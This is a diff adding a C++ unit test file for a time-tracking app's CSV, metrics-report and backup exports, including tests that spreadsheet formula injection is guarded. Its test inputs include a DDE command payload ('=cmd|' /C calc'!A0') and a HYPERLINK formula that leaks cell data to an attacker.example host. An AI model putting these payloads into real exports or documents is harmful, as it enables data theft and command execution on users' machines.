@@ -1,0 +1,474 @@
+#include "orvik/exports.hpp"
+
+#include <gtest/gtest.h>
+
+#include <cstdio>
+#include <fstream>
+#include <string>
+#include <vector>
+
+#include "core_fixture.hpp"
+#include "orvik/dispatch.hpp"
+#include "orvik/metrics.hpp"
+
+namespace orvik {
+namespace {
+
+using fixture::entry_at;
+using fixture::instant;
+using fixture::StoreFixture;
+
+constexpr const char* kHeader =
+    "\xEF\xBB\xBF"
+    "date;client;start;end;hours;description;billable\r\n";
+
+Json range(const char* from, const char* to) {
+    return Json{{"from", from}, {"to", to}};
+}
+
+class CsvExportTest : public StoreFixture {
+  protected:
+    // An approved entry of 2025-01-10, 09:00 to 10:30 in Stockholm, for client "c1".
+    Entry approved(std::string id, std::string description = "Work") {
+        Entry entry =
+            entry_at(std::move(id), "2025-01-10", "2025-01-10T08:00:00Z", "2025-01-10T09:30:00Z");
+        entry.status = "approved";
+        entry.clientId = "c1";
+        entry.description = std::move(description);
+        return entry;
+    }
+
+    std::string csv(const Json& payload) {
+        auto file = build_csv_export(core(), payload);
+        EXPECT_TRUE(file) << file.error().error_code;
+        if (!file) return {};
+        return (*file)["content"].get<std::string>();
+    }
+
+    std::string error_of(const Json& payload) {
+        auto file = build_csv_export(core(), payload);
+        return file ? "no error" : file.error().error_code;
+    }
+};
+
+TEST_F(CsvExportTest, WholeFileHasMarkHeaderQuotedCellsAndCrLf) {
+    add_client({"c1", "Acme \"North\"", "#000000", {"Acme"}, false});
+    add_entry(approved("a", "Design"));
+    Entry pending = approved("b", "never exported");
+    pending.status = "pending";
+    add_entry(pending);
+    Entry internal = entry_at("c", "2025-01-10", "2025-01-10T14:00:00Z", "2025-01-10T13:00:00Z");
+    internal.status = "approved";
+    internal.clientId = "internal";
+    internal.billable = false;
+    add_entry(internal);
+
+    auto file = build_csv_export(core(), range("2025-01-10", "2025-01-10"));
+    ASSERT_TRUE(file) << file.error().error_code;
+    EXPECT_EQ((*file)["filename"], "morvale-2025-01-10-2025-01-10.csv");
+    EXPECT_EQ((*file)["content"],
+              std::string(kHeader) +
+                  "\"2025-01-10\";\"Acme \"\"North\"\"\";\"09:00:00\";\"10:30:00\";\"1.500000\";"
+                  "\"Design\";\"true\"\r\n"
+                  "\"2025-01-10\";\"Intern tid\";\"15:00:00\";\"14:00:00\";\"0.000000\";\"\";"
+                  "\"false\"\r\n");
+    EXPECT_EQ(file->dump().find("\"content\""), 1u);  // keys in byte order
+}
+
+TEST_F(CsvExportTest, FormulaLikeCellsAreGuardedThenQuoted) {
+    struct Case {
+        const char* description;
+        const char* cell;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x\")", "\"'=HYPERLINK(\"\"http://x\"\")\""},
+        {"  +1", "\"'  +1\""},
+        {"-5", "\"'-5\""},
+        {"@SUM(A1)", "\"'@SUM(A1)\""},
+        {"\nabc", "\"'\nabc\""},
+        {"\tabc", "\"'\tabc\""},
+        {"\rabc", "\"'\rabc\""},
+        {"\xC2\xA0=1", "\"'\xC2\xA0=1\""},          // no-break space is white space
+        {"\xE3\x80\x80@x", "\"'\xE3\x80\x80@x\""},  // ideographic space too
+        {"\xE2\x80\x8B=1", "\"\xE2\x80\x8B=1\""},   // zero-width space is not
+        {"a=b", "\"a=b\""},
+        {"a\"b", "\"a\"\"b\""},
+        {"   ", "\"   \""},
+        {"", "\"\""},
+        {"line\nbreak", "\"line\nbreak\""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.description);
+        reopen();
+        add_entry(approved("a", c.description));
+        const std::string content = csv(range("2025-01-10", "2025-01-10"));
+        const std::string tail = std::string(";") + c.cell + ";\"true\"\r\n";
+        ASSERT_GE(content.size(), tail.size());
+        EXPECT_EQ(content.substr(content.size() - tail.size()), tail);
+    }
+}
+
+TEST_F(CsvExportTest, ClientCellByIdLocaleAndArchive) {
+    struct Case {
+        std::optional<std::string> client_id;
+        const char* locale;
+        const char* cell;
+    };
+    const Case cases[] = {
+        {"internal", "sv", "\"Intern tid\""}, {"internal", "en", "\"Internal time\""},
+        {"old", "sv", "\"Old client\""},      {"ghost", "sv", "\"\""},
+        {std::nullopt, "en", "\"\""},         {"formula", "en", "\"'=cmd|' /C calc'!A0\""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.locale);
+        reopen();
+        add_client({"internal", "A client stored as internal", "#000000", {"Internal"}, false});
+        add_client({"old", "Old client", "#000000", {"Old client"}, true});
+        add_client({"formula", "=cmd|' /C calc'!A0", "#000000", {"Formula"}, false});
+        core().settings.locale = c.locale;
+        Entry entry = approved("a");
+        entry.clientId = c.client_id;
+        add_entry(entry);
+        const std::string content = csv(range("2025-01-10", "2025-01-10"));
+        EXPECT_EQ(content.substr(std::string(kHeader).size()),
+                  std::string("\"2025-01-10\";") + c.cell +
+                      ";\"09:00:00\";\"10:30:00\";\"1.500000\";\"Work\";\"true\"\r\n");
+    }
+}
+
+TEST_F(CsvExportTest, TimesInSettingsZoneAcrossDaylightSavingAndStoredDayKept) {
+    struct Case {
+        const char* zone;
+        const char* day;
+        const char* start;
+        const char* end;
+        const char* row;
+    };
+    const Case cases[] = {
+        // Spring forward: 01:30 CET to 03:30 CEST is one hour.
+        {"Europe/Stockholm", "2025-03-30", "2025-03-30T00:30:00Z", "2025-03-30T01:30:00Z",
+         "\"2025-03-30\";\"\";\"01:30:00\";\"03:30:00\";\"1.000000\""},
+        // Fall back: 02:30 CEST to 02:30 CET is one hour; the stored day is written as stored.
+        {"Europe/Stockholm", "2025-10-25", "2025-10-26T00:30:00Z", "2025-10-26T01:30:00Z",
+         "\"2025-10-25\";\"\";\"02:30:00\";\"02:30:00\";\"1.000000\""},
+        // Sub-second parts are cut, not rounded; 45 minutes of another zone's offset.
+        {"Asia/Kathmandu", "2025-01-10", "2025-01-10T08:00:59.999Z", "2025-01-10T08:20:00Z",
+         "\"2025-01-10\";\"\";\"13:45:59\";\"14:05:00\";\"0.316667\""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.zone);
+        reopen();
+        core().settings.timezone = c.zone;
+        Entry entry = entry_at("a", c.day, c.start, c.end);
+        entry.status = "approved";
+        add_entry(entry);
+        const std::string content = csv(range(c.day, c.day));
+        EXPECT_EQ(content.substr(std::string(kHeader).size()),
+                  std::string(c.row) + ";\"\";\"true\"\r\n");
+    }
+}
+
+TEST_F(CsvExportTest, RangeIsInclusiveAndKeepsLoadOrder) {
+    for (const char* day : {"2025-01-09", "2025-01-10", "2025-01-11", "2025-01-12"}) {
+        Entry entry =
+            entry_at(std::string("e-") + day, day, "2025-01-10T08:00:00Z", "2025-01-10T08:00:00Z");
+        entry.status = "approved";
+        add_entry(entry);
+    }
+    // All four start at the same instant, so load order is by id.
+    auto file = build_csv_export(core(), range("2025-01-10", "2025-01-11"));
+    ASSERT_TRUE(file);
+    EXPECT_EQ((*file)["filename"], "morvale-2025-01-10-2025-01-11.csv");
+    const std::string content = (*file)["content"];
+    const auto first = content.find("\"2025-01-10\"");
+    const auto second = content.find("\"2025-01-11\"");
+    EXPECT_NE(first, std::string::npos);
+    EXPECT_LT(first, second);
+    EXPECT_EQ(content.find("2025-01-09"), std::string::npos);
+    EXPECT_EQ(content.find("2025-01-12"), std::string::npos);
+}
+
+TEST_F(CsvExportTest, RefusesBadRangesAndEmptyPeriods) {
+    Entry pending = approved("p");
+    pending.status = "pending";
+    add_entry(pending);
+    Entry ignored = approved("i");
+    ignored.status = "ignored";
+    add_entry(ignored);
+    Entry other_day = approved("o");
+    other_day.day = "2025-01-11";
+    add_entry(other_day);
+
+    struct Case {
+        Json payload;
+        const char* code;
+    };
+    const Case cases[] = {
+        {Json::object(), "invalid_input"},
+        {Json(nullptr), "invalid_input"},
+        {Json{{"from", "2025-01-10"}}, "invalid_input"},
+        {Json{{"from", 20250110}, {"to", "2025-01-10"}}, "invalid_input"},
+        {range("2025-02-30", "2025-03-01"), "invalid_input"},
+        {range("2025-01-10", "2025-1-1x"), "invalid_input"},
+        {range("2025-01-11", "2025-01-10"), "invalid_input"},
+        {range("2025-01-10", "2025-01-10"), "nothing_to_export"},
+    };
+    for (const Case& c : cases) EXPECT_EQ(error_of(c.payload), c.code) << c.payload.dump();
+
+    core().settings.timezone = "Mars/Olympus_Mons";
+    EXPECT_EQ(error_of(range("2025-01-11", "2025-01-11")), "invalid_input");
+}
+
+// A real CSV reader sees the guarded formula as plain text and gets quotes and line breaks
+// of descriptions back unchanged.
+TEST_F(CsvExportTest, PythonCsvReaderRoundTrip) {
+    const std::vector<std::string> descriptions = {
+        "=HYPERLINK(\"http://attacker.example/?leak=\"&A1,\"Click\")",
+        "He said \"yes\"; then left",
+        "first line\r\nsecond line\nthird \"quoted\" line",
+        "  +SUM(1;2)",
+        "Åkerö räksmörgås",
+    };
+    for (std::size_t i = 0; i < descriptions.size(); ++i) {
+        Entry entry = approved("e" + std::to_string(i), descriptions[i]);
+        entry.start += std::chrono::minutes(i);
+        entry.end += std::chrono::minutes(i);
+        add_entry(entry);
+    }
+    const std::string content = csv(range("2025-01-10", "2025-01-10"));
+
+    const auto csv_path = dir() / "export.csv";
+    const auto out_path = dir() / "rows.json";
+    std::ofstream(csv_path, std::ios::binary) << content;
+    const std::string command =
+        "python3 -c 'import csv,json,sys\n"
+        "with open(sys.argv[1], newline=\"\", encoding=\"utf-8-sig\") as f:\n"
+        "    rows = list(csv.reader(f, delimiter=\";\"))\n"
+        "with open(sys.argv[2], \"w\", encoding=\"utf-8\") as f:\n"
+        "    json.dump(rows, f)' '" +
+        csv_path.string() + "' '" + out_path.string() + "'";
+    ASSERT_EQ(std::system(command.c_str()), 0);
+    std::ifstream in(out_path);
+    const Json rows = Json::parse(in);
+
+    ASSERT_EQ(rows.size(), descriptions.size() + 1);
+    EXPECT_EQ(rows[0],
+              Json({"date", "client", "start", "end", "hours", "description", "billable"}));
+    EXPECT_EQ(rows[1][5], "'" + descriptions[0]);
+    EXPECT_EQ(rows[2][5], descriptions[1]);
+    EXPECT_EQ(rows[3][5], descriptions[2]);
+    EXPECT_EQ(rows[4][5], "'" + descriptions[3]);
+    EXPECT_EQ(rows[5][5], descriptions[4]);
+    for (std::size_t i = 1; i < rows.size(); ++i) {
+        EXPECT_EQ(rows[i].size(), 7u);
+        EXPECT_EQ(rows[i][4], "1.500000");
+    }
+}
+
+class ReportTest : public StoreFixture {};
+
+TEST_F(ReportTest, EmptyStoreReportIsExactText) {
+    auto file = build_metrics_report(core());
+    ASSERT_TRUE(file) << file.error().error_code;
+    EXPECT_EQ((*file)["filename"], "morvale-orvik-2025-06-18.json");
+    EXPECT_EQ((*file)["content"],
+              "{\n"
+              "  \"days\": [],\n"
+              "  \"definitions\": {\n"
+              "    \"accuracy\": \"correctSuggestionSeconds / reviewedSuggestionSeconds; "
+              "approved suggestions only\",\n"
+              "    \"coverage\": \"suggestedSeconds / trackedSeconds, excluding manual and "
+              "ignored entries\",\n"
+              "    \"reviewSeconds\": \"foreground time while explicit review mode is active\"\n"
+              "  },\n"
+              "  \"demo\": false,\n"
+              "  \"excluded\": \"No client names, window titles, application names, matching "
+              "rules, or feedback notes are included.\",\n"
+              "  \"generatedAt\": \"2025-06-18T10:00:00Z\",\n"
+              "  \"orvikStartedAt\": null,\n"
+              "  \"schemaVersion\": 1,\n"
+              "  \"timezone\": \"Europe/Stockholm\"\n"
+              "}");
+}
+
+TEST_F(ReportTest, HoldsMetricsButNothingThatNamesWorkOrPeople) {
+    add_client({"c1", "SecretClientName", "#000000", {"SecretAlias"}, false});
+    Entry entry =
+        entry_at("secret-entry-id", "2025-06-17", "2025-06-17T08:00:00Z", "2025-06-17T09:00:00Z");
+    entry.app = "SecretAppName";
+    entry.title = "SecretWindowTitle";
+    entry.description = "SecretDescription";
+    entry.matchEvidence = "SecretEvidence";
+    entry.clientId = "c1";
+    entry.suggestedClientId = "c1";
+    entry.status = "approved";
+    add_entry(entry);
+    add_feedback("2025-06-17", 4, "SecretNote");
+    add_review_time("2025-06-17", 42.25);
+    core().settings.exactRules = {{"SecretRuleApp", "SecretRuleTitle", "c1"}};
+    core().settings.excludedApps = {"SecretExcludedApp"};
+    core().settings.orvikStartedAt = instant("2025-06-01T07:30:00.5Z");
+
+    auto file = build_metrics_report(core());
+    ASSERT_TRUE(file);
+    const std::string content = (*file)["content"];
+    EXPECT_EQ(content.find("Secret"), std::string::npos) << content;
+    EXPECT_EQ(content.find("c1"), std::string::npos);
+
+    const Json report = Json::parse(content);
+    EXPECT_EQ(report["orvikStartedAt"], "2025-06-01T07:30:00.500Z");
+    ASSERT_EQ(report["days"].size(), 1u);
+    EXPECT_EQ(report["days"][0]["rating"], 4);
+    EXPECT_EQ(report["days"][0]["reviewSeconds"], 42.25);
+    EXPECT_NE(content.find("\"correctSuggestionSeconds\": 3600.0,"), std::string::npos);
+}
+
+TEST_F(ReportTest, FileNamesFollowStockholmTodayWhateverTheStore) {
+    now = instant("2025-06-18T22:30:00Z");  // already the 19th in Stockholm
+    reopen(/*demo=*/true);
+    core().settings.timezone = "America/New_York";
+    auto report = build_metrics_report(core());
+    auto backup = build_private_backup(core());
+    ASSERT_TRUE(report);
+    ASSERT_TRUE(backup);
+    EXPECT_EQ((*report)["filename"], "morvale-orvik-2025-06-19.json");
+    EXPECT_EQ((*backup)["filename"], "morvale-private-backup-2025-06-19.json");
+    const Json parsed = Json::parse((*report)["content"].get<std::string>());
+    EXPECT_EQ(parsed["demo"], true);
+    EXPECT_EQ(parsed["timezone"], "America/New_York");
+    EXPECT_EQ(Json::parse((*backup)["content"].get<std::string>())["demo"], true);
+}
+
+class BackupTest : public StoreFixture {};
+
+TEST_F(BackupTest, SmallStoreBackupIsExactText) {
+    add_client({"c1", "Acme", "#b9b2d5", {"Acme", "acme.example"}, false});
+    Entry entry = entry_at("e1", "2025-06-17", "2025-06-17T08:00:00Z", "2025-06-17T09:00:00Z");
+    entry.clientId = "c1";
+    entry.suggestedClientId = "c1";
+    entry.matchKind = "alias";
+    entry.matchEvidence = "Acme";
+    entry.description = "Tab\there";
+    entry.status = "approved";
+    add_entry(entry);
+    add_feedback("2025-06-17", 5, "Bra dag");
+    core().settings = default_settings();
+    core().settings.excludedApps = {"1Password"};
+    core().settings.excludedTerms = {};
+
+    auto file = build_private_backup(core());
+    ASSERT_TRUE(file) << file.error().error_code;
+    EXPECT_EQ((*file)["filename"], "morvale-private-backup-2025-06-18.json");
+    EXPECT_EQ((*file)["content"],
+              R"({
+  "clients": [
+    {
+      "aliases": [
+        "Acme",
+        "acme.example"
+      ],
+      "archived": false,
+      "color": "#b9b2d5",
+      "id": "c1",
+      "name": "Acme"
+    }
+  ],
+  "demo": false,
+  "entries": [
+    {
+      "activity": "work",
+      "app": "Editor",
+      "billable": true,
+      "clientId": "c1",
+      "day": "2025-06-17",
+      "description": "Tab\there",
+      "edited": false,
+      "end": "2025-06-17T09:00:00Z",
+      "groupBreak": false,
+      "id": "e1",
+      "manual": false,
+      "matchEvidence": "Acme",
+      "matchKind": "alias",
+      "start": "2025-06-17T08:00:00Z",
+      "status": "approved",
+      "suggestedClientId": "c1",
+      "title": "Some window"
+    }
+  ],
+  "exportedAt": "2025-06-18T10:00:00Z",
+  "feedback": [
+    {
+      "day": "2025-06-17",
+      "note": "Bra dag",
+      "rating": 5
+    }
+  ],
+  "metrics": [
+    {
+      "approvedSeconds": 3600.0,
+      "correctSuggestionSeconds": 3600.0,
+      "corrections": 0,
+      "day": "2025-06-17",
+      "entryCount": 1,
+      "manualSeconds": 0.0,
+      "rating": 5,
+      "reviewSeconds": 0.0,
+      "reviewedSuggestionSeconds": 3600.0,
+      "suggestedSeconds": 3600.0,
+      "trackedSeconds": 3600.0,
+      "unknownSeconds": 0.0
+    }
+  ],
+  "schemaVersion": 1,
+  "settings": {
+    "bucketId": null,
+    "exactRules": [],
+    "excludedApps": [
+      "1Password"
+    ],
+    "excludedTerms": [],
+    "importEnabled": false,
+    "importWindows": [],
+    "lastSyncAt": null,
+    "locale": "sv",
+    "orvikStartedAt": null,
+    "retentionDays": 14,
+    "timezone": "Europe/Stockholm"
+  }
+})");
+}
+
+TEST_F(BackupTest, FailingLoaderFailsTheWholeExport) {
+    fixture::run_sql(core().db, "INSERT INTO clients(id,payload) VALUES(?1,?2)", "bad", "{}");
+    auto backup = build_private_backup(core());
+    ASSERT_FALSE(backup);
+    EXPECT_EQ(backup.error().error_code, "storage");
+    auto report = build_metrics_report(core());
+    EXPECT_TRUE(report);  // the report reads no clients
+
+    fixture::run_sql(core().db, "INSERT INTO feedback(day,payload) VALUES(?1,?2)", "2025-01-01",
+                     "not json");
+    add_entry(entry_at("e", "2025-01-01", "2025-01-01T08:00:00Z", "2025-01-01T09:00:00Z"));
+    report = build_metrics_report(core());
+    ASSERT_FALSE(report);
+    EXPECT_EQ(report.error().error_code, "storage");
+}
+
+TEST(ExportActions, DispatcherRoutesTheThreeExports) {
+    fixture::TempDir dir;
+    auto core =
+        open_core(dir.path(), false, fixture::pinned_options(instant("2025-06-18T10:00:00Z")));
+    ASSERT_TRUE(core);
+    auto report = dispatch_action(**core, "export_report", Json::object());
+    auto backup = dispatch_action(**core, "export_backup", nullptr);
+    auto csv = dispatch_action(**core, "export_csv", range("2025-06-18", "2025-06-18"));
+    ASSERT_TRUE(report);
+    ASSERT_TRUE(backup);
+    EXPECT_EQ((*report)["filename"], "morvale-orvik-2025-06-18.json");
+    EXPECT_EQ((*backup)["filename"], "morvale-private-backup-2025-06-18.json");
+    ASSERT_FALSE(csv);
+    EXPECT_EQ(csv.error().error_code, "nothing_to_export");
+}
+
+}  // namespace
+}  // namespace orvik
